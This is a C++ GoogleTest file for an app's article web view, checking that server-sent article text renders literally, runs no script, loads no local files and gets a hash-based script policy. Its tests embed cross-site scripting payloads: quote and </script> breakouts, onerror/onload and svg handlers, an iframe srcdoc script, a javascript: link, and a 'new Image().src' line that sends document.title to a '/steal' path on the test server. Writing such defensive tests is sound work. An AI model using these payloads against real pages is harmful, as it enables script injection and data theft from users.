// The article page on the local template: server text of any kind reaches the page exactly as sent
// (read back from the rendered page by script), but for line breaks written out as "\r\n" in the
// body, which are removed; nothing in it runs as script, pictures load from
// the web but not from local files, and the page's navigation rule sends followed links to the
// browser and refuses everything but web addresses and the template itself.
#include "platform/foundation/Bundle.h"
#include "platform/web/WebKit.h"
#include "src/guides/ArticleTemplate.h"
#include "src/guides/RaudersDetailsViewController.h"
#include "tests/src/guides/EditorialFixture.h"

#include <QBuffer>
#include <QCryptographicHash>
#include <QDir>
#include <QFile>
#include <QImage>
#include <QTemporaryDir>

#include <nlohmann/json.hpp>

using namespace editorialtest;

namespace {

constexpr const char* kDetail = "/api/raiders/fs/detail.jspx";
// Page loads start the engine's own processes: generous bounds that only a real hang exceeds.
constexpr int loadWaitMs = 90000;

QByteArray png(int width, int height) {
    QImage image(width, height, QImage::Format_RGB32);
    image.fill(Qt::darkGreen);
    QByteArray bytes;
    QBuffer buffer(&bytes);
    buffer.open(QIODevice::WriteOnly);
    image.save(&buffer, "PNG");
    return bytes;
}

class ArticlePageTest : public EditorialFixture {
protected:
    void SetUp() override {
        EditorialFixture::SetUp();
        pf::web::install();
    }
    void TearDown() override {
        EditorialFixture::TearDown();
        pf::WebView::setEngineFactory({});
    }
};

TEST_F(ArticlePageTest, ServerTextArrivesExactlyAsSentAndNeverRunsAsScript) {
    QTemporaryDir outside;
    const QString outsideFile = outside.filePath("secret.png");
    {
        QFile f(outsideFile);
        ASSERT_TRUE(f.open(QIODevice::WriteOnly));
        f.write(png(40, 40));
    }
    server.answer("GET", "/pic.png", devserver::Answer{200, png(1000, 500).toStdString(), "image/png"});

    const std::string title = R"(岚渠 "老字号" 's \r\n'); window.pwned=1; ("</script>)";
    const std::string date = R"(2014-05-06 "08:30" \ '晨')";
    const std::string body = std::string(R"(<p id="q">他说："it's 'O'Neil' \"quoted\" C:\path\to\file"</p>)") + "\r\n" +
                             "<p id=\"lines\">第一行\n第二行\r第三行\\r\\n第四行</p>" +
                             "<p id=\"tag\">&lt;/script&gt;</p></script><script>window.pwned=2</script>" +
                             "<img id=\"pic\" src=\"" + server.origin() + "/pic.png\">" +
                             "<img id=\"local\" src=\"" + QUrl::fromLocalFile(outsideFile).toString().toStdString() +
                             "\">";
    nlohmann::json answer{{"id", "3001"}, {"title", title}, {"releaseDate", date}, {"txt", body}};
    server.answer("POST", kDetail, devserver::Answer::json(answer.dump()));

    auto screen = std::make_shared<RaudersDetailsViewController>();
    screen->setID(pf::Value(3001));
    show(screen);
    ASSERT_TRUE(answered(kDetail));
    EXPECT_EQ(forms(kDetail), (std::vector<Fields>{{{"id", "3001"}}}));
    ASSERT_TRUE(waitFor([&] { return screen->mask()->isHidden() && pf::runloop::busyCount() == 0; }, loadWaitMs));
    pf::WebView* web = screen->webView();
    auto js = [&](const char* script) { return web->stringByEvaluatingJavaScriptFromString(QString::fromUtf8(script)); };

    EXPECT_EQ(shownTitle(*screen), QString::fromStdString(title));
    EXPECT_EQ(js("document.getElementById('title').textContent"), QString::fromStdString(title));
    EXPECT_EQ(js("document.getElementById('time').textContent"), QStringLiteral("时间:  ") + QString::fromStdString(date));
    EXPECT_EQ(js("document.getElementById('q').textContent"),
              QString::fromUtf8(R"(他说："it's 'O'Neil' \"quoted\" C:\path\to\file")"));
    // Line breaks are gone from the body, real ones and those written out as the four characters
    // "\r\n", so no space shows between its characters (the title keeps its own).
    EXPECT_EQ(js("document.getElementById('lines').textContent"), QString::fromUtf8("第一行第二行第三行第四行"));
    EXPECT_EQ(js("document.getElementById('tag').textContent"), QStringLiteral("</script>"));
    EXPECT_EQ(js("typeof window.pwned"), QStringLiteral("undefined"));

    // The picture from the web loads, scaled to the page's width; the local file outside the
    // template's folder does not.
    ASSERT_TRUE(waitFor([&] { return js("document.getElementById('pic').complete") == "true"; }, loadWaitMs));
    EXPECT_EQ(js("document.getElementById('pic').naturalWidth"), QStringLiteral("1000"));
    const int shownWidth = js("document.getElementById('pic').clientWidth").toInt();
    EXPECT_GT(shownWidth, 200);
    EXPECT_LE(shownWidth, 320);
    EXPECT_EQ(js("document.getElementById('local').naturalWidth"), QStringLiteral("0"));
    // The image-tap hook is in place.
    EXPECT_EQ(js("typeof document.getElementById('videoimg').onclick"), QStringLiteral("function"));
}

TEST_F(ArticlePageTest, HandlersAndScriptsInTheArticleTextRunNothingAndReportNowhere) {
    const std::string origin = server.origin();
    server.answer("GET", "/pic.png", devserver::Answer{200, png(100, 50).toStdString(), "image/png"});
    const std::string steal = "new Image().src='" + origin + "/steal?'+document.title;";
    const std::string body =
        "<p id=\"first\">渠湖</p>"
        "<img id=\"broken\" src=\"nothing-here.png\" onerror=\"window.pwned=1;" + steal + "\">"
        "<img id=\"pic\" src=\"" + origin + "/pic.png\" onload=\"window.pwned=2;" + steal + "\">"
        "<svg onload=\"window.pwned=3\"></svg>"
        "<iframe id=\"frame\" srcdoc=\"<script>parent.pwned=4</script>\"></iframe>"
        "<a id=\"link\" href=\"javascript:window.pwned=5\">link</a>";
    nlohmann::json answer{{"id", "3002"}, {"title", "湖边小吃"}, {"releaseDate", "2014-05-06"}, {"txt", body}};
    server.answer("POST", kDetail, devserver::Answer::json(answer.dump()));

    auto screen = std::make_shared<RaudersDetailsViewController>();
    screen->setID(pf::Value(3002));
    show(screen);
    ASSERT_TRUE(answered(kDetail));
    ASSERT_TRUE(waitFor([&] { return screen->mask()->isHidden() && pf::runloop::busyCount() == 0; }, loadWaitMs));
    pf::WebView* web = screen->webView();
    auto js = [&](const char* script) { return web->stringByEvaluatingJavaScriptFromString(QString::fromUtf8(script)); };
    // The page's own script filled it in.
    EXPECT_EQ(js("document.getElementById('title').textContent"), QStringLiteral("湖边小吃"));
    EXPECT_EQ(js("document.getElementById('first').textContent"), QStringLiteral("渠湖"));
    // Both pictures have settled (one failed, one loaded), so their handlers had their chance.
    ASSERT_TRUE(waitFor([&] {
        return js("document.getElementById('broken').complete && document.getElementById('pic').complete") == "true";
    }, loadWaitMs));
    EXPECT_EQ(js("document.getElementById('pic').naturalWidth"), QStringLiteral("100"));
    js("document.getElementById('link').click()");
    pf::runloop::processEvents();
    EXPECT_EQ(js("typeof window.pwned"), QStringLiteral("undefined"));
    EXPECT_TRUE(server.requestsTo("/steal").empty()) << "the page reported to another server";
    // The image-tap hook, set by the app, is in place all the same.
    EXPECT_EQ(js("typeof document.getElementById('videoimg').onclick"), QStringLiteral("function"));
}

TEST(ArticleTemplatePolicy, AllowsTheTemplatesOwnScriptsByTheirHashesAndNothingElse) {
    struct Case {
        const char* what;
        QString html;
        QString policy;  // the script sources
        int at;          // where the policy goes
    };
    // SHA-256 of "a()" and of "b()\n" (CR LF and CR read as LF).
    const QString a = QStringLiteral("'sha256-") +
                      QString::fromLatin1(QCryptographicHash::hash("a()", QCryptographicHash::Sha256).toBase64()) + "'";
    const QString b = QStringLiteral("'sha256-") +
                      QString::fromLatin1(QCryptographicHash::hash("b()\n", QCryptographicHash::Sha256).toBase64()) + "'";
    const Case cases[] = {
        {"one script in the head", "<html><head><script>a()</script></head></html>", a, 12},
        {"two scripts, one with attributes and line ends",
         "<html><HEAD lang=\"zh\"><script>a()</script><SCRIPT type=\"text/javascript\">b()\r\n</SCRIPT></head></html>",
         a + " " + b, 22},
        {"an outside script is not allowed", "<head><script src=\"x.js\"></script></head>", "'none'", 6},
        {"no script", "<p>x</p>", "'none'", 0},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        const QString page = ArticleTemplate::withScriptPolicy(c.html);
        const QString meta = "<meta http-equiv=\"Content-Security-Policy\" content=\"script-src " + c.policy + "\">";
        EXPECT_EQ(page.indexOf(meta), c.at) << page.toStdString();
        EXPECT_EQ(page.size(), c.html.size() + meta.size());
    }
    // The bundle's template gets a policy that names its one script.
    const QString page = ArticleTemplate::withScriptPolicy(ArticleTemplate::templateHTML());
    EXPECT_EQ(page.count("script-src 'sha256-"), 1);
    EXPECT_LT(page.indexOf("Content-Security-Policy"), page.indexOf("<script"));
}

}  // namespace
